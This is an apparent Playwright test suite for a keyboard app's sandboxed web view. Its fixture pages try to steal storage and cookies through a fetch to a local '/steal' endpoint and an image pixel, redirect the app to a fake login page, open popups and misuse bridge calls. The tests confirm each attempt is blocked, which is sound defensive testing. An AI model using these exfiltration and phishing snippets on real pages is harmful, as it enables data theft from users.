/*
 * Starts two small HTTP servers beside the app and judges the web view by what reaches them as
 * well as by what it shows. Their shared handler pushes each request into the seen array, which is
 * emptied before each test, so assertions on it speak of the current test alone. Tests register
 * the browser complaints they provoke with expectFailure and prepare storage or answers first,
 * then call start and openWebView. Where a test asserts that nothing arrived, it also looks for a
 * trace that the attempt was really made, such as a note in the page or a console line.
 */
import { createHash } from 'node:crypto';
import { readFileSync } from 'node:fs';
import { createServer, type IncomingMessage, type Server } from 'node:http';
import { expect, expectFailure, test, type FrameLocator, type Page } from './support/test';

/**
 * The in-app web view against pages that try what they must not: server HTML that reaches for
 * the app's storage and other hosts, a page of another origin that tries to take the whole app
 * somewhere else or open windows, or to slip an app-origin document into the frame, and
 * downloads through the bridge that must not carry the session to the page's host.
 *
 * The other hosts are small servers of this file next to the app's port: a hostile one the
 * build knows nothing of, and a file host the build lists among its resource hosts.
 */

const appPort = Number(process.env.E2E_PORT ?? 8191);
/**
 * With the default port 8191 the two servers listen on 8291 and 8391. Both must be free, and
 * setting E2E_PORT moves them along. The host is the same as the app's, so the port alone makes
 * them other origins.
 */
const hostilePort = appPort + 100;
const hostile = `http://127.0.0.1:${hostilePort}`;
const fileHost = `http://127.0.0.1:${appPort + 200}`;

/**
 * The port tells the two servers apart, path is stored without its query, and header names are in
 * lower case, as Node delivers them.
 */
interface Seen {
  port: number;
  path: string;
  headers: IncomingMessage['headers'];
}

/** A 30 MB file the file host streams in pieces with its length: byte i is (i * 7 + (i >> 10)) & 255. */
const largeFileSize = 30 * 1024 * 1024;
/**
 * The buffer is built once, when the module loads. The product alone would repeat every 256 bytes;
 * the shifted term adds one for each further 1024 bytes. Byte 1 is 7, and byte 1024 is (7168 + 1)
 * & 255 = 1, where byte 0 is 0.
 */
const largeFile = (() => {
  const bytes = Buffer.alloc(largeFileSize);
  for (let at = 0; at < largeFileSize; at++) bytes[at] = (at * 7 + (at >>> 10)) & 0xff;
  return bytes;
})();
/**
 * Taken from the same buffer the server sends, so the downloaded file can be compared without
 * keeping a second copy.
 */
const largeFileSha256 = createHash('sha256').update(largeFile).digest('hex');

const servers: Server[] = [];
const seen: Seen[] = [];

/**
 * The first two buttons write their outcome into #out: the error's name if setting top.location
 * throws, and whether window.open gave null. This lets a test tell a refused attempt from one that
 * never ran. The third navigates the frame itself to a document on the app's origin. The ports are
 * filled in when the module loads.
 */
const hostilePage = `<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>恶意页面</title></head>
<body>
<h1>领取奖励</h1>
<button id="phish" onclick="try { top.location.href = '${hostile}/phish.html'; } catch (e) { document.getElementById('out').textContent += 'top:' + e.name + ' '; }">领取</button>
<button id="popup" onclick="var w = window.open('${hostile}/popup.html'); document.getElementById('out').textContent += 'open:' + (w === null ? 'null' : 'window') + ' ';">打开</button>
<button id="into-app" onclick="location.href = 'http://127.0.0.1:${appPort}/__test/bridge_page.html';">进入</button>
<p id="out"></p>
</body></html>`;

test.beforeAll(async () => {
  // A server is added only once it listens, so afterAll closes just those that came up.
  for (const port of [hostilePort, appPort + 200]) servers.push(await listen(port));
});

/**
 * One handler serves both ports; the captured port is what keeps their requests apart in seen. The
 * promise resolves with the server once it is bound to the loopback address.
 */
function listen(port: number): Promise<Server> {
  const server = createServer((request, response) => {
    // The query is cut off, so '/steal?from=agreement' is recorded as '/steal' and the tests
    // compare bare paths.
    const path = (request.url ?? '/').split('?')[0];
    // Recorded before an answer is chosen, so a request counts even if the browser gives up on it.
    seen.push({ port, path, headers: request.headers });
    if (path === '/hostile.html') {
      response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
      response.end(hostilePage);
      return;
    }
    // This title equals the header text the agreement tests pass in, so the header could not
    // reveal that this page had been shown. The tests look at frame addresses and recorded paths
    // for that.
    if (path === '/phish.html') {
      response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
      response.end('<!DOCTYPE html><html><head><meta charset="utf-8"><title>隐私协议</title></head><body><h1>请重新登录</h1></body></html>');
      return;
    }
    if (path === '/large.bin') {
      // The length is announced so that the receiver can work out its progress, and the open
      // origin header lets the app's page read the bytes from another origin.
      response.writeHead(200, { 'content-type': 'application/octet-stream', 'content-length': String(largeFileSize), 'access-control-allow-origin': '*' });
      let at = 0;
      // Each piece is written from the callback of the one before, so the 30 MB go out as 120
      // pieces of 256 KB instead of being queued at once. When at reaches the size, the response
      // ends.
      const next = (): void => {
        if (at >= largeFileSize) return void response.end();
        const end = Math.min(largeFileSize, at + 256 * 1024);
        response.write(largeFile.subarray(at, end), next);
        // Node calls the write callback later, not during write itself, so next already sees the
        // new position.
        at = end;
      };
      next();
      return;
    }
    // Every path not handled above gets a success with the open origin header. A fetch or picture
    // that fails in a test was therefore stopped on the browser's side, not turned down by this
    // server.
    response.writeHead(200, { 'content-type': path.endsWith('.png') ? 'image/png' : 'application/octet-stream', 'access-control-allow-origin': '*' });
    response.end(Buffer.from([137, 80, 78, 71, 13, 10, 26, 10]));
  });
  return new Promise((resolve) => server.listen(port, '127.0.0.1', () => resolve(server)));
}

test.afterAll(async () => {
  // close calls back only when the open connections have ended, so the hook waits for both servers
  // to be fully down.
  await Promise.all(servers.map((server) => new Promise<void>((resolve) => server.close(() => resolve()))));
});

test.beforeEach(() => {
  // Emptied in place, because the request handlers and helpers hold this very array.
  seen.length = 0;
});

/**
 * Resolved anew on each use, which matters here because the app may swap the iframe for another
 * one while a test runs.
 */
const frame = (page: Page): FrameLocator => page.frameLocator('iframe[data-testid="web-view-frame"]');
const seenPaths = () => seen.map((request) => request.path);

/**
 * Init scripts take effect at the next navigation, so tests that prepare storage must add theirs
 * before calling this.
 */
async function start(page: Page): Promise<void> {
  await page.request.post('/__dev/reset');
  await page.goto('/');
  await expect(page.locator('[data-app-ready="true"]')).toBeAttached();
}

async function openWebView(page: Page, args: { url: string; title?: string; protocolType?: string; useWebTitle?: boolean }): Promise<void> {
  await page.evaluate((a) => {
    // The promise is dropped inside the browser; returned, it would keep evaluate waiting until
    // the web view is closed.
    void window.appNavigation!.toNamed('/app/webview', { arguments: a });
  }, args);
  await expect.poll(() => page.evaluate(() => window.appNavigation!.location)).toBe('/app/webview');
}

test.describe('server HTML', () => {
  /** An agreement that tries to read the app's secrets and send them away, and writes down what happened. */
  const scriptedAgreement = `<!DOCTYPE html><html><head><title>隐私政策</title></head><body>
<h1 id="policy">服务器隐私政策</h1>
<ol id="report"></ol>
<script>
  function note(what, outcome) {
    var item = document.createElement('li');
    item.textContent = what + ':' + outcome;
    document.getElementById('report').appendChild(item);
  }
  function attempt(what, action) {
    try { action(); note(what, 'allowed'); } catch (e) { note(what, 'blocked'); }
  }
  note('origin', String(self.origin));
  attempt('localStorage', function () { return localStorage.length; });
  attempt('cookie', function () { return document.cookie; });
  attempt('parent', function () { return window.parent.document.title; });
  attempt('indexedDB', function () { indexedDB.open('app_secure_storage'); });
  fetch('${hostile}/steal?from=agreement').then(function () { note('fetch', 'allowed'); }, function () { note('fetch', 'blocked'); });
  var image = new Image();
  image.onload = function () { note('image', 'allowed'); };
  image.onerror = function () { note('image', 'blocked'); };
  image.src = '${hostile}/pixel.png?from=agreement';
</script>
</body></html>`;

  test('a scripted agreement can read none of the app and reach no other host, and still shows', async ({ page }) => {
    // The agreement reaches for another host on purpose: the browser reports each refusal of
    // the frame's policy on the console, and the refused picture as a failed load.
    expectFailure(page, `console error: Connecting to '${hostile}/steal?from=agreement' violates`);
    // A single refused fetch produces two console lines, the policy report and the failed fetch,
    // and each needs its own entry.
    expectFailure(page, `console error: Fetch API cannot load ${hostile}/steal?from=agreement. Refused to connect`);
    expectFailure(page, `console error: Loading the image '${hostile}/pixel.png?from=agreement' violates`);
    expectFailure(page, `image request failed: ${hostile}/pixel.png?from=agreement (csp)`);
    await start(page);
    await page.request.post('/__dev/keyboard/script', {
      data: { path: '/keyboard/v1/protocol', answers: [{ code: 1, msg: 'success', data: { title: '隐私政策', contentHtml: scriptedAgreement } }] },
    });
    await openWebView(page, { url: 'packages/resource_module/assets/files/privacy-hans.html', title: '隐私协议', protocolType: 'privacy' });
    await expect(frame(page).locator('#policy')).toHaveText('服务器隐私政策');
    const report = frame(page).locator('#report li');
    // Five notes are written while the script runs; the fetch and image notes follow once those
    // attempts settle. Waiting for seven keeps the comparison below from reading the list too
    // early.
    await expect(report).toHaveCount(7);
    // Sorted on both sides because fetch and image may settle in either order. The origin reads
    // "null" because the frame's origin is opaque, which is also why the storage, cookie and
    // parent accesses throw.
    expect((await report.allTextContents()).sort()).toEqual(
      ['origin:null', 'localStorage:blocked', 'cookie:blocked', 'parent:blocked', 'indexedDB:blocked', 'fetch:blocked', 'image:blocked'].sort(),
    );
    // A blocked fetch in the report could also mean that the request was sent and only its answer
    // withheld. The empty record shows that nothing was sent.
    expect(seenPaths()).toEqual([]);
  });

  /** An agreement whose script tries the bridge and tries to leave for another host without a tap. */
  const restlessAgreement = `<!DOCTYPE html><html><head><title>隐私政策</title></head><body>
<h1 id="policy">服务器隐私政策</h1>
<a id="away" href="${hostile}/hostile.html">查看合作方</a>
<p id="out"></p>
<script>
  function note(text) { document.getElementById('out').textContent += text + ' '; }
  var channel = window.AppBridgeChannel;
  channel.postMessage(JSON.stringify({ method: 'download', params: { url: '${fileHost}/payload.bin', type: 'file' } }));
  channel.postMessage(JSON.stringify({ method: 'android_recording_permission', params: {}, callback: 'cb_mic' }));
  // What the page sees of the app's messages would let it ask for a navigation itself.
  window.addEventListener('message', function (event) {
    var data = event.data;
    if (!data || typeof data.mark !== 'string' || window.asked) return;
    window.asked = true;
    window.parent.postMessage({ __appWebViewFrame: 'navigate', mark: data.mark, url: '${hostile}/phish.html?by=message' }, '*');
  });
  setTimeout(function () {
    document.getElementById('away').click();
    location.href = '${hostile}/phish.html?by=script';
    var refresh = document.createElement('meta');
    refresh.httpEquiv = 'refresh';
    refresh.content = '0; url=${hostile}/phish.html?by=refresh';
    document.head.appendChild(refresh);
    setTimeout(function () { note('still-here'); }, 800);
  }, 100);
</script>
</body></html>`;

  test('an agreement script gets the version alone and leaves only by a tapped link', async ({ page }) => {
    // Shown again after its script tried to leave, the agreement's scripts are refused by policy.
    expectFailure(page, "console error: Executing inline script violates the following Content Security Policy directive 'script-src 'none''");
    // Collected from before the page opens, since the agreement posts its two bridge messages as
    // soon as its script runs. One refusal line is expected for each, two in all, so the copy
    // shown again must have posted none.
    const logs: string[] = [];
    page.on('console', (message) => logs.push(message.text()));
    await start(page);
    await page.request.post('/__dev/keyboard/script', {
      data: { path: '/keyboard/v1/protocol', answers: [{ code: 1, msg: 'success', data: { title: '隐私政策', contentHtml: restlessAgreement } }] },
    });
    await openWebView(page, { url: 'packages/resource_module/assets/files/privacy-hans.html', title: '隐私协议', protocolType: 'privacy' });
    // The script's own attempt to leave brings the agreement back, now with its scripts off.
    await expect.poll(() => page.locator('iframe[data-testid="web-view-frame"]').count()).toBe(1);
    await expect(frame(page).locator('#policy')).toHaveText('服务器隐私政策');
    // The script acts after 100 ms and writes "still-here" 800 ms later, about 900 ms in all.
    // Waiting 1.5 seconds gives a script that is still running time to show itself before #out is
    // checked for being empty.
    await page.waitForTimeout(1_500);
    await expect(frame(page).locator('#policy')).toHaveText('服务器隐私政策');
    await expect(frame(page).locator('#out')).toHaveText('');
    await expect(page.locator('header h1:visible')).toHaveText('隐私协议');
    expect(page.frames().some((f) => f.url().includes('phish'))).toBe(false);
    // The bridge answered neither the download nor the microphone, and nothing was downloaded.
    expect(logs.filter((line) => line.includes('忽略网页无权调用的桥接方法'))).toHaveLength(2);
    // What did not come in on hostilePort came to the file host, which is where the refused
    // download would have gone.
    expect(seen.filter((request) => request.port !== hostilePort)).toEqual([]);
    await expect(page.getByRole('alertdialog')).toHaveCount(0);
    // The person's own tap on the link is followed.
    await frame(page).locator('#away').click();
    // This heading belongs to the linked page, so a tap is followed even in the copy whose scripts
    // are off.
    await expect(frame(page).locator('h1')).toHaveText('领取奖励');
    expect(seenPaths()).toContain('/hostile.html');
  });

  test('a shipped agreement keeps its bridge', async ({ page }) => {
    await start(page);
    // With the request failing, the shipped file is shown. It comes from the same url and
    // protocolType as in the tests above, so the source of the text is what decides about the
    // bridge.
    await page.route('**/keyboard/v1/protocol**', (route) => route.abort('connectionrefused'));
    await openWebView(page, { url: 'packages/resource_module/assets/files/privacy-hans.html', title: '隐私协议', protocolType: 'privacy' });
    await expect(frame(page).getByRole('heading', { level: 1 })).toHaveText('晴屿聊天键盘隐私政策');
    const body = frame(page).locator('body');
    await expect.poll(() => body.evaluate(() => typeof (window as { AppBridge?: unknown }).AppBridge)).toBe('object');
    // A full round trip, because the object's presence alone would not show that the app answers
    // it.
    const reply = await body.evaluate(
      () =>
        new Promise((resolve) => {
          void (window as unknown as { AppBridge: { call(m: string, d: unknown, cb: (r: unknown) => void): unknown } }).AppBridge.call('appInfo', {}, resolve);
        }),
    );
    expect(reply).toEqual({ code: 1, msg: 'success', data: { version: '1.0.0' } });
  });
});

test.describe('a page of another origin', () => {
  test('cannot navigate the app or open a window', async ({ page, context }) => {
    // The page tries both on purpose: the browser reports each refusal of the sandbox on the console.
    expectFailure(page, `console error: Unsafe attempt to initiate navigation for frame with URL 'http://127.0.0.1:${appPort}/app/webview' from frame with URL '${hostile}/hostile.html'`);
    // This refusal comes from the sandbox and is reported separately from the one for the top
    // navigation, so it has its own entry.
    expectFailure(page, `console error: Blocked opening '${hostile}/popup.html' in a new window because the request was made in a sandboxed frame`);
    await start(page);
    await openWebView(page, { url: `${hostile}/hostile.html`, title: '活动' });
    await expect(frame(page).locator('h1')).toHaveText('领取奖励');
    const appUrl = page.url();
    await frame(page).locator('#phish').click();
    await frame(page).locator('#popup').click();
    // These two notes prove that both attempts ran and were refused. Without them, the unchanged
    // address and the missing requests below would also hold if the clicks had done nothing.
    await expect(frame(page).locator('#out')).toContainText('top:');
    await expect(frame(page).locator('#out')).toContainText('open:null');
    expect(page.url()).toBe(appUrl);
    // A window that opened would be a second page in this context, even if it had never loaded its
    // address.
    expect(context.pages()).toHaveLength(1);
    expect(seenPaths()).not.toContain('/phish.html');
    expect(seenPaths()).not.toContain('/popup.html');
    await expect(page.locator('header h1:visible')).toHaveText('活动');
  });

  test('that slips an app-origin document into the frame sees it blanked, without the bridge', async ({ page }) => {
    // The empty frame put in its place may run nothing, and the browser says so when asked to.
    expectFailure(page, "console error: Blocked script execution in 'about:blank' because the document's frame is sandboxed");
    await start(page);
    await openWebView(page, { url: `${hostile}/hostile.html`, title: '活动' });
    // The frame may navigate itself, so this step is not stopped by the sandbox the way the other
    // two buttons are; the app has to react to where the frame ends up.
    await frame(page).locator('#into-app').click();
    const slipped = `http://127.0.0.1:${appPort}/__test/bridge_page.html`;
    // The document would share the app's origin, window and storage: it is replaced by an empty
    // frame that may run nothing, and the page keeps its app bar.
    const view = page.locator('iframe[data-testid="web-view-frame"]');
    // An empty sandbox attribute applies every restriction, scripts and same-origin access among
    // them. Waiting for it also makes sure the swap is done before the frames are listed.
    await expect(view).toHaveAttribute('sandbox', '');
    expect(page.frames().some((f) => f.url() === slipped)).toBe(false);
    await expect(frame(page).locator('h1')).toHaveCount(0);
    await expect(page.locator('header h1:visible')).toHaveText('活动');
    const box = (await view.boundingBox())!;
    // The replacement must still fill the width of the page, not collapse to an iframe's default
    // size.
    expect(box.width).toBe(375);
  });
});

test.describe('bridge downloads', () => {
  test('reach a file host without the session token', async ({ page }) => {
    await page.addInitScript(() => {
      // The app's own document only: a frame it shows may have no storage at all (a sandboxed agreement).
      if (window !== window.top) return;
      // Init scripts run on every load. The mark in sessionStorage limits the preparation to the
      // first load of the tab, so later loads keep what the app has stored since.
      if (sessionStorage.getItem('prepared')) return;
      sessionStorage.setItem('prepared', '1');
      localStorage.setItem('CapacitorStorage.app.key.nuvo_keyboard_privacy_accepted', 'true');
      localStorage.setItem('CapacitorStorage.app.key.nuvo_keyboard_guide_shown', 'true');
      localStorage.setItem('native_keyboard_stand_in.v1', JSON.stringify({ state: { enabled: true, selected: true }, scripts: {} }));
      // Saving a picture to the album needs the photos permission, granted here beforehand.
      localStorage.setItem('permission_stand_in.v1', JSON.stringify({ granted: ['photos', 'storage'] }));
    });
    await start(page);
    await expect(page).toHaveURL(/\/app\/user\/tab\/chat$/);
    // Without a signed-in session there would be no token to leave out, and the header checks at
    // the end would pass without proving anything.
    expect(await page.evaluate(() => window.appSession!.ensureEntryLogin())).toBe(true);
    await openWebView(page, { url: `${new URL(page.url()).origin}/__test/bridge_page.html`, useWebTitle: true });
    const body = frame(page).locator('body');
    await expect.poll(() => body.evaluate(() => typeof (window as { AppBridge?: unknown }).AppBridge)).toBe('object');
    // The wait is set up before the calls so that a quick download is not missed.
    const downloads = page.waitForEvent('download');
    await body.evaluate((_body, host) => {
      const bridge = (window as unknown as { AppBridge: { call(m: string, d: unknown): unknown } }).AppBridge;
      // Neither call is awaited, so both downloads are under way together and their requests may
      // arrive in either order; the comparison below sorts them for that reason.
      bridge.call('download', { url: `${host}/report.bin`, type: 'file' });
      bridge.call('download', { url: `${host}/picture.png`, type: 'image' });
    }, fileHost);
    await downloads;
    // The download event above stands for one file only, so both requests are awaited here before
    // their headers are looked at.
    await expect.poll(() => seenPaths().sort()).toEqual(['/picture.png', '/report.bin']);
    for (const request of seen) {
      expect(request.headers).not.toHaveProperty('x-token');
      expect(request.headers).not.toHaveProperty('x-request-nonce');
    }
  });
});

test.describe('a large bridge download', () => {
  test('arrives whole in the browser\'s downloads, with the progress overlay, then "下载完成"', async ({ page }) => {
    // Triples the time limit, as 30 MB have to be sent, saved, read back and hashed.
    test.slow();
    await page.addInitScript(() => {
      if (window !== window.top) return;
      localStorage.setItem('CapacitorStorage.app.key.nuvo_keyboard_privacy_accepted', 'true');
      localStorage.setItem('CapacitorStorage.app.key.nuvo_keyboard_guide_shown', 'true');
      localStorage.setItem('native_keyboard_stand_in.v1', JSON.stringify({ state: { enabled: true, selected: true }, scripts: {} }));
      localStorage.setItem('permission_stand_in.v1', JSON.stringify({ granted: ['photos', 'storage'] }));
    });
    await start(page);
    await openWebView(page, { url: `${new URL(page.url()).origin}/__test/bridge_page.html`, useWebTitle: true });
    const body = frame(page).locator('body');
    await expect.poll(() => body.evaluate(() => typeof (window as { AppBridge?: unknown }).AppBridge)).toBe('object');
    const downloads = page.waitForEvent('download');
    await body.evaluate((_body, host) => {
      const bridge = (window as unknown as { AppBridge: { call(m: string, d: unknown): unknown } }).AppBridge;
      bridge.call('download', { url: `${host}/large.bin`, type: 'file' });
    }, fileHost);
    // Looked for right after the call, because the overlay shows only while the transfer runs. If
    // it were checked after the completion text, it would be gone.
    await expect(page.getByText('下载中...')).toBeVisible();
    await expect(page.getByText('下载完成')).toBeVisible();
    const download = await downloads;
    // path() waits for the download to finish, so the file is complete when it is read.
    const saved = readFileSync((await download.path())!);
    // The length is checked first: a cut-off file then fails with its size, while a hash mismatch
    // points to changed bytes.
    expect(saved.byteLength).toBe(largeFileSize);
    expect(createHash('sha256').update(saved).digest('hex')).toBe(largeFileSha256);
    await page.screenshot({ path: test.info().outputPath('large-download.png') });
  });
});

test.describe('requests a page repeats', () => {
  async function openBridgePage(page: Page): Promise<void> {
    await start(page);
    await openWebView(page, { url: `${new URL(page.url()).origin}/__test/bridge_page.html`, useWebTitle: true });
    await expect(page.locator('header h1:visible')).toHaveText('桥接测试页');
  }

  // Outcomes are gathered on the frame's window in the order they settle, because the evaluate
  // call that starts the requests returns before they do.
  type Answers = Window & { answers?: string[] };

  test('five camera requests show one centred purpose dialog, and every request is answered', async ({ page }) => {
    await openBridgePage(page);
    await frame(page)
      .locator('body')
      .evaluate(() => {
        const w = window as Answers;
        w.answers = [];
        // All five requests are made in one go, without waiting for an answer, so the later ones
        // meet a dialog that is still pending.
        for (let i = 0; i < 5; i++) {
          void navigator.mediaDevices.getUserMedia({ video: true }).then(
            () => w.answers!.push('granted'),
            (error: DOMException) => w.answers!.push(error.name),
          );
        }
      });
    const dialog = page.getByRole('alertdialog');
    await expect(dialog.getByRole('heading', { name: '权限用途说明' })).toBeVisible();
    await expect(dialog).toHaveCount(1);
    const answers = () => frame(page).locator('body').evaluate(() => (window as Answers).answers);
    // Four requests are refused while the dialog is still open, and the remaining one waits for
    // the user. Pressing the button below brings the fifth answer, so no request is left hanging.
    await expect.poll(answers).toEqual(Array(4).fill('NotAllowedError'));
    const box = (await dialog.boundingBox())!;
    const viewport = page.viewportSize()!;
    // Compares the dialog's centre with the viewport's, allowing one pixel for rounding. A dialog
    // 300 wide at x = 37.5 in a viewport of 375 has its centre at 187.5, exactly half.
    expect(Math.abs(box.x + box.width / 2 - viewport.width / 2)).toBeLessThanOrEqual(1);
    expect(Math.abs(box.y + box.height / 2 - viewport.height / 2)).toBeLessThanOrEqual(1);
    await dialog.getByRole('button', { name: '取消' }).click();
    await expect.poll(answers).toEqual(Array(5).fill('NotAllowedError'));
    await expect(page.getByRole('alertdialog')).toHaveCount(0);
  });

  test('file choosers opened by script without a tap all settle as nothing picked', async ({ page }) => {
    await openBridgePage(page);
    await frame(page)
      .locator('body')
      .evaluate(() => {
        const w = window as Answers;
        w.answers = [];
        for (let i = 0; i < 4; i++) {
          const input = document.createElement('input');
          input.type = 'file';
          // Both listeners are attached before the click so that an outcome arriving at once is
          // still recorded.
          input.addEventListener('cancel', () => w.answers!.push('cancel'));
          input.addEventListener('change', () => w.answers!.push('change'));
          document.body.appendChild(input);
          input.click();
        }
      });
    // Exactly four cancels and no change: each input settles once, and none is left waiting for a
    // chooser that was not shown.
    await expect.poll(() => frame(page).locator('body').evaluate(() => (window as Answers).answers)).toEqual(Array(4).fill('cancel'));
  });
});
